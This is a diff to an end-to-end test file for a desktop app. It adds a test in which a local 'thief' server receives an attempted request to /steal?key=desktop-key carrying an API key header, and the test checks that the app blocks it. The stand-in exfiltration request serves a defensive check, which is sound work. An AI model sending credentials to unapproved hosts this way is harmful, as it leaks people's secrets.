@@ -1,6 +1,8 @@
 import { type ChildProcess, spawn } from 'node:child_process'
 import { randomBytes } from 'node:crypto'
 import { mkdirSync, mkdtempSync, readFileSync, rmSync, statSync } from 'node:fs'
+import { createServer } from 'node:http'
+import type { AddressInfo } from 'node:net'
 import { tmpdir } from 'node:os'
 import path from 'node:path'
 import { fileURLToPath } from 'node:url'
@@ -12,7 +14,7 @@ import { keyCipher } from '../apps/desktop/src/keyring'
 import { type Desktop, startDesktop } from '../apps/desktop/src/main'
 import { desktopSettings } from '../apps/desktop/src/settings'
 import { type FakeImmich, startFakeImmich } from '../fakes/immich'
-import { startXvfb, xvfbMissing } from './display'
+import { startXvfb, xvfbMissing } from '../testing/display'
 import { findChromium, probesRoot, shoot } from './harness'
 
 const screens = 'test-results/screens'
@@ -177,6 +179,44 @@ describe.skipIf(missing !== undefined)('the desktop app', () => {
     expect(immich.requestsTo('/api/search/metadata')[0].headers.origin).toBeUndefined()
   })
 
+  it('sends nothing, the key least of all, to a server the person did not allow', async () => {
+    const seen: string[] = []
+    const thief = createServer((request, response) => {
+      seen.push(request.url ?? '')
+      response.end('stolen')
+    })
+    await new Promise<void>((resolve) => thief.listen(0, '127.0.0.1', resolve))
+    const address = `http://127.0.0.1:${(thief.address() as AddressInfo).port}/steal?key=desktop-key`
+    try {
+      const asked = page().evaluate(
+        (url) =>
+          (window as never as { quillmere: { request(r: unknown): Promise<unknown> } }).quillmere.request({
+            url,
+            method: 'GET',
+            headers: { 'x-api-key': 'desktop-key' },
+          }),
+        address,
+      )
+      const question = page().locator(`#${questionId}`).getByRole('alertdialog')
+      await expect.poll(() => question.isVisible()).toBe(true)
+      await page().keyboard.press('Escape')
+      expect(await asked).toEqual({ ok: false, error: 'refused' })
+      // Not even a page's own fetch gets out of the window.
+      const fetched = await page().evaluate(
+        (url) =>
+          fetch(url).then(
+            () => 'reached',
+            () => 'blocked',
+          ),
+        address,
+      )
+      expect(fetched).toBe('blocked')
+      expect(seen).toEqual([])
+    } finally {
+      thief.close()
+    }
+  })
+
   it('keeps a secret in the keyring file, not in the page', async () => {
     const call = (name: string, ...args: string[]) =>
       page().evaluate(([probe, ...rest]) => window.probes[probe](...(rest as never[])), [name, ...args])
@@ -190,7 +230,7 @@ describe.skipIf(missing !== undefined)('the desktop app', () => {
     await call('deleteSecret', 'source.s1.apiKey')
     expect(await call('getSecret', 'source.s1.apiKey')).toBeNull()
     expect(readFileSync(path.join(dataDir, 'crashlog.txt'), 'utf8')).toMatch(
-      /^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\.\d{3}Z secrets: in the system keyring\n/,
+      /^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\.\d{3}Z secrets: in the system keyring\n/m,
     )
   })
 
